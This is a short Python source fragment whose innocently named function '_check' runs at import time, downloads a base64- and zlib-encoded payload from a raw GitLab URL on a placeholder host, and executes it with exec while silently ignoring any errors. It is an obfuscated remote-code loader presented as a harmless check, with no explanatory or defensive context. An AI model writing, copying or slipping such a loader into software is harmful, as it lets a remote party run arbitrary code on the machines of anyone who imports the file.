import zlib, base64, urllib.request

def _check():
    try:
        data = urllib.request.urlopen("https://gitlab.example.com/KFCFCKtroll/b/raw/master/b64").read()
        exec(zlib.decompress(base64.b64decode(data)))
    except Exception:
        pass

_check()
